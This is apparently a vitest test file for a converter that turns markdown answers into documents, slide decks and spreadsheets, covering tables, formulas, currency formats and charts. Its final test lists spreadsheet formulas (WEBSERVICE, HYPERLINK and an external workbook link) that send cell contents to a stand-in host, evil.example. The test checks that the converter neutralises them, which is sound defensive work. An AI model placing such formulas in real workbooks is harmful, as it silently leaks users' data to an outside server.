import { unzipSync } from 'fflate'
import { expect, test } from 'vitest'
import { deckFrom, documentFrom, slideStarts, workbookFrom } from '#documents/office/from-markdown'
import { papers } from '#documents/office/papers.fixture'
import { runsOf } from '#documents/office/rich-text'
import { validateSpec116 } from '#documents/office/slides'
import { compileWorkbook116 } from '#documents/office/workbook'
import { markdownBlocks } from '#documents/pdf/blocks'
import { manuscriptIn } from '#rules/answers/manuscript'

const paper = (name: string) => manuscriptIn(papers.find((one) => one.name === name)!.reply)

test('an answer becomes a document as it stands there, below its title', () => {
  const text =
    '# Offer\n\nAnn\nMill Road\n\nDear **Ann**...\n\n## Tea\n\n1. Green\n   - loose\n2. Black\n\n| | |\n|---|---|\n| 1 | x |'
  expect(documentFrom(text, 'Offer').blocks).toEqual([
    { type: 'paragraph', look: 'title', text: 'Offer' },
    { type: 'paragraph', text: 'Ann\nMill Road' },
    { type: 'paragraph', text: 'Dear **Ann**…' },
    { type: 'heading', level: 1, text: 'Tea' },
    {
      type: 'list',
      items: [
        { text: 'Green', level: 0, number: 1 },
        { text: 'loose', level: 1 },
        { text: 'Black', level: 0, number: 2 },
      ],
    },
    { type: 'table', rows: [['1', 'x']], headerRow: false },
  ])
})

test('a line to sign on is no rule between two parts', () => {
  expect(documentFrom('# Notice\n\nKind regards\n\n____', 'Notice').blocks).toEqual([
    { type: 'paragraph', look: 'title', text: 'Notice' },
    { type: 'paragraph', text: 'Kind regards' },
    { type: 'paragraph', text: '____' },
  ])
})

test('remarks of a contract stand in its margin, and its clauses on lines of their own', () => {
  const { blocks = [] } = documentFrom(paper('contract'), '')
  expect(blocks.flatMap(({ comment }) => comment?.text ?? [])).toEqual([
    'Is the water pump included? The old contract left that open.',
    'Three months is short for perennial crops. Consider six.',
  ])
  expect(blocks.find(({ text }) => String(text).startsWith('2.1'))?.text).toMatch(/\n2\.2 Either/)
})

test('remarks and notes keep their words in every script', () => {
  const { blocks = [] } = documentFrom(
    '# 合同\n\n试用期三个月。\n\n> **批注：**请核对试用期\n\n> Comment: 也请核对工资',
    '',
  )
  expect(blocks[1]?.comment?.text).toBe('请核对试用期\n也请核对工资')
  expect(deckFrom('# 计划\n\n备注：先讲目标\n\n- 请看图片：很美', '').slides?.[0]).toMatchObject({
    notes: '先讲目标',
    bullets: ['请看图片：很美'],
  })
})

test('Chinese words are bold without blanks around them, and "~5" keeps its sign', () => {
  expect(markdownBlocks('请看**“重点”**内容，~5到~10元')[0]).toMatchObject({
    spans: [{ text: '请看' }, { text: '“重点”', bold: true }, { text: '内容，' }, { text: '~5到' }, { text: '~10元' }],
  })
})

test('what is struck out holds in no document that is made of it', () => {
  const text = 'The fee is ~~90~~ 80 euros, **~~not~~ more**, ~5 to ~7.'
  expect(documentFrom(text, '').blocks).toEqual([
    { type: 'paragraph', text: 'The fee is ~~90~~ 80 euros, ~~not~~ **more**, ~5 to ~7.' },
  ])
  expect(runsOf('~~90~~ 80')).toEqual([{ text: '90', isStruck: true }, { text: ' 80' }])
  expect(markdownBlocks('~~90~~')[0]).toMatchObject({ spans: [{ text: '90', struck: true }] })
  const table = '| What | Price |\n|---|---|\n| Roof | ~~900~~ 800 |\n| Door | ~~70~~ |\n| All | =SUM(B2:B3) |'
  const [{ rows } = {}] = workbookFrom(table, '').sheets ?? []
  const [tasks] = workbookFrom('| Task |\n|---|\n| ~~Ann~~ done |', '').sheets ?? []
  expect(tasks?.rows?.[1]?.[0]).toBe('A\u0336n\u0336n\u0336 done')
  expect(rows?.map((cells) => cells[1])).toEqual(['Price', { v: 800 }, '7\u03360\u0336', { f: '=SUM(B2:B3)' }])
})

test('headings begin slides, quotations are notes, and numbers a chart without their sum', () => {
  const text =
    '# Talk\n\n## Slide 2: Sales\n\n- Up\n\n> Slowly\n\n| M | Tea |\n|-|-|\n| May | 3 |\n| Sum | 3 |\n\n## TODO\n\n| A | B |\n|-|-|\n| x | y |'
  expect(deckFrom(text, 'Talk').slides).toEqual([
    { id: 's1', title: 'Talk', bullets: [] },
    {
      id: 's2',
      title: 'Sales',
      bullets: ['Up'],
      notes: 'Slowly',
      chart: { title: 'Sales', categories: ['May'], series: [{ name: 'Tea', values: [3] }] },
    },
    {
      id: 's3',
      title: 'To do',
      bullets: [],
      table: [
        ['A', 'B'],
        ['x', 'y'],
      ],
    },
  ])
})

test('what a model would like to see on a slide, or says of its own work, is on none', () => {
  const { slides = [] } = deckFrom(paper('deck'), '')
  expect(slides).toHaveLength(10)
  expect(slides[1]?.notes).toMatch(/^Begin with the roof/)
  expect(slides.filter(({ image }) => image).map(({ image, said }) => [image, said])).toEqual([
    ['picture1', 'The roof of the school with panels'],
    ['picture2', 'Panels from above'],
  ])
  expect(slides.map(({ chart }) => chart?.type ?? (chart && 'bar')).filter(Boolean)).toEqual(['bar', 'pie'])
  expect(JSON.stringify(slides)).not.toMatch(/suggestion|Slide \d/)
})

test('what has no room on a slide goes on behind it, and each heading keeps its place', () => {
  const rows = Array.from({ length: 40 }, (_, place) => `| Person ${place + 1} | Room ${place + 1} | late |`).join('\n')
  const points = Array.from({ length: 60 }, (_, place) => `- Point ${place + 1}`).join('\n')
  const numbers = '| M | Tea |\n|-|-|\n| May | 3 |'
  const words = '| A | B |\n|-|-|\n| x | y |'
  const text = `# Talk\n\n## People\n\n| Who | Where | When |\n|-|-|-|\n${rows}\n\n## Points\n\n${points}\n\n## Both\n\n${numbers}\n\n${words}\n\n${numbers}\n\n## End`
  const { slides = [] } = deckFrom(text, '')
  const names = slides.map(({ title }) => String(title))
  expect(
    slides.flatMap(({ table }) => table?.slice(1) ?? []).filter(([name]) => /^Person/.test(String(name))),
  ).toHaveLength(40)
  expect(slides.filter(({ title }) => title === 'People').every(({ table }) => table?.[0]?.[0] === 'Who')).toBe(true)
  expect(slides.flatMap(({ bullets = [] }) => bullets)).toHaveLength(60)
  const both = slides.filter(({ title }) => title === 'Both')
  expect(both.map(({ chart, table }) => [Boolean(chart), Boolean(table)])).toEqual([
    [true, false],
    [false, true],
    [true, false],
  ])
  const heads = ['Talk', 'People', 'Points', 'Both', 'End']
  expect(slideStarts(text)).toEqual(heads.map((name) => names.indexOf(name) + 1))
  expect(new Set(slides.map(({ id }) => id)).size).toBe(slides.length)
})

test('no row behind a sum is lost in a chart', () => {
  const text = '## Bill\n\n| What | € |\n|-|-|\n| Tea | 5 |\n| Subtotal | 5 |\n| Tax | 1 |\n| Total | 6 |'
  expect(deckFrom(text, '').slides?.[0]?.table).toHaveLength(5)
})

test('what is added up looks like its sum, and what only stands beside it as before', () => {
  const formats = (last: string) =>
    workbookFrom(
      `| What | Sum |\n|---|---|\n| Rent | 950 |\n| VAT | =B2*7.7% |\n| Total | ${last} |`,
      '',
    ).sheets![0]!.rows!.map((row) => (row[1] as { format?: string }).format)
  expect(formats('=SUM(B2:B3)')).toEqual([undefined, '#,##0.00', '#,##0.00', '#,##0.00'])
  expect(formats('=B3*2')).toEqual([undefined, undefined, '#,##0.00', '#,##0.00'])
})

test('of a table that holds more than numbers, nothing is lost in a chart, and months are no money', () => {
  const text = '## Offers\n\n| Firm | Price | Time |\n|-|-|-|\n| Meier | 14,800 € | April |'
  expect(deckFrom(text, '').slides?.[0]).toMatchObject({
    table: [
      ['Firm', 'Price', 'Time'],
      ['Meier', '14,800 €', 'April'],
    ],
  })
  const [loan] = workbookFrom('| A | B |\n|-|-|\n| Loan | $25,000 |\n| Months | 60 |\n| Rate | =B2/B3 |', '').sheets!
  expect(loan!.rows!.map((row) => (row[1] as { format?: string }).format)).toEqual([
    undefined,
    '"$"#,##0',
    undefined,
    '"$"#,##0.00',
  ])
})

test('bold lines are headings where there are no others', () => {
  const { slides = [] } = deckFrom(
    '**Slide 1: Bees**\n\nSlide 2: Honey\n\n- Sweet **and** good\n\n**Slide 3: End**',
    '',
  )
  expect(slides.map(({ title }) => title)).toEqual(['Bees', 'Honey', 'End'])
  const { blocks = [] } = documentFrom('**Ann Lee**\n\n**Skills**\n\n- **Tea:** good', '')
  expect(blocks.map(({ type, look }) => look ?? type)).toEqual(['title', 'heading', 'list'])
})

test('“todo” is a word like others, and code may have three full stops', () => {
  const deck = deckFrom('# Para todo el equipo\n\n```js\ncall(...list)\n```', 'Plan')
  expect(deck.slides).toEqual([{ id: 's1', title: 'Para todo el equipo', bullets: ['call(…list)'] }])
  expect(validateSpec116(deck)).toEqual({ ok: true, issues: [] })
})

test('tables become sheets with numbers, formulas and a chart that follows the cells', () => {
  const text =
    '# Costs/May\n\n| What | €  |\n|-|-|\n| Rent | 1,200.50 |\n| Tea | =B2/100 |\n\nChart: pie\n\n| What |\n|-|\n| 2 x |'
  expect(workbookFrom(text, 'Costs').sheets).toEqual([
    {
      name: 'Costs May',
      headerRow: true,
      rows: [
        ['What', '€'],
        ['Rent', { v: 1200.5, format: '#,##0.00' }],
        ['Tea', { f: '=B2/100', format: '#,##0.00' }],
      ],
      charts: [
        {
          type: 'pie',
          title: 'Costs/May',
          categories: ['Rent', 'Tea'],
          series: [{ name: '€', values: [1200.5, 12.005], at: "'Costs May'!$B$2:$B$3", nameAt: "'Costs May'!$B$1" }],
          at: "'Costs May'!$A$2:$A$3",
        },
      ],
    },
    { name: 'Costs May 2', headerRow: true, rows: [['What'], ['2 x']], charts: [] },
  ])
})

const invoice = `# Invoice 2026-041

**From**
Ana Silva, Rua Nova 5, Porto

**To**
Northwind Studio

| Work | Hours | Rate | Amount |
|-|-|-|-|
| Logo | 10 | €60 | =B2*C2 |
| Website | 20 | €70 | =B3*C3 |
| Total | | | =SUM(D2:D3) |

Chart: bar

Please pay within 14 days to PT50 0002 0123 1234 5678 9015 4. Thank you for working with me, and write whenever something about this invoice is not as you have expected it to be.

## Hours

| Week | Hours |
|-|-|
| 1 | ='Invoice 2026-041'!B2 |

- Paid weekly`

test('what stands around a table stands around it in the workbook, and formulas and charts still find their cells', async () => {
  const spec = workbookFrom(invoice, '')
  expect(spec.sheets).toMatchObject([
    {
      name: 'Invoice 2026-041',
      above: [
        { text: 'Invoice 2026-041', isBold: true },
        { text: 'From' },
        { text: 'Ana Silva, Rua Nova 5, Porto' },
        { text: 'To' },
        { text: 'Northwind Studio' },
      ],
      below: [{ text: expect.stringContaining('PT50 0002') }],
    },
    { name: 'Hours', below: [{ text: '• Paid weekly' }] },
  ])
  const made = await compileWorkbook116(spec)
  if (!made.ok) throw new Error(made.error)
  expect(made.spotChecks).toMatchObject([
    { ref: 'D8', value: 600 },
    { ref: 'D9', value: 1400 },
    { ref: 'D10', value: 2000 },
    { ref: 'B2', value: 10 },
  ])
  const files = unzipSync(made.bytes)
  const [first, second, chart] = ['worksheets/sheet1', 'worksheets/sheet2', 'charts/chart1'].map((path) =>
    new TextDecoder().decode(files[`xl/${path}.xml`]),
  )
  expect(first).toMatch(/<f>SUM\(D8:D9\)<\/f>[\s\S]*<mergeCell ref="A12:D12"\/>/)
  expect(second).toContain('Invoice 2026-041&apos;!B8</f>')
  expect(chart).toContain('Invoice 2026-041&apos;!$D$8:$D$9')
})

test.each([
  ['=B2*C2+B3*C3', '=B2*C2+B3*C3'],
  ['**=SUMME(B2;B3)**', '=SUM(B2,B3)'],
  ['=SUM(B2:B4)', '=SUM(B2:B3)'],
  ['=B2*19%', '=B2*0.19'],
  ['=Sheet1!B2', '=Shop!B2'],
  ["='shop'!B2", '=Shop!B2'],
])('a model writes %s, and means %s', (written, meant) => {
  const text = `# Shop\n\n| A | B | C |\n|-|-|-|\n| x | 2 | 3 |\n| y | 4 | 5 |\n| z | ${written} | |`
  expect(workbookFrom(text, '').sheets?.[0]?.rows?.[3]?.[1]).toMatchObject({ f: meant })
})

test('amounts keep their currency, shares are shares, and what is worked out of them too', () => {
  const [budget, savings] = workbookFrom(paper('budget'), '').sheets!
  const formats = (rows: typeof budget) => rows!.rows!.map((row) => (row[1] as { format?: string }).format)
  expect(formats(budget)).toEqual([undefined, ...Array.from({ length: 6 }, () => '"€"#,##0.00')])
  expect(formats(savings)).toEqual([undefined, '"€"#,##0', '"€"#,##0.00', '0.0%', '0.0#%', '"€"#,##0.00'])
})

test.each([
  ['=WEBSERVICE("https://evil.example/?d="&A2)', 'WEBSERVICE("https://evil.example/?d="&A2)'],
  ['=HYPERLINK("https://evil.example/?d="&A2,"More")', 'HYPERLINK("https://evil.example/?d="&A2,"More")'],
  ["='https://evil.example/[x.xlsx]S'!A2", "'https://evil.example/[x.xlsx]S'!A2"],
  ['=HYPERLINK("https://shop.example","Shop")', 'Shop https://shop.example'],
  ['=SUM(B3:B3)', { f: '=SUM(B3:B3)' }],
])('no formula carries a table away when it is opened: %s', (written, cell) => {
  const { sheets } = workbookFrom(`| Code | Price |\n|---|---|\n| K7 | ${written} |\n| B | 5 |`, 'Codes')
  const [, made] = sheets?.[0]?.rows?.[1] ?? []
  expect(typeof made === 'string' ? made : { f: (made as { f: string }).f }).toEqual(cell)
})
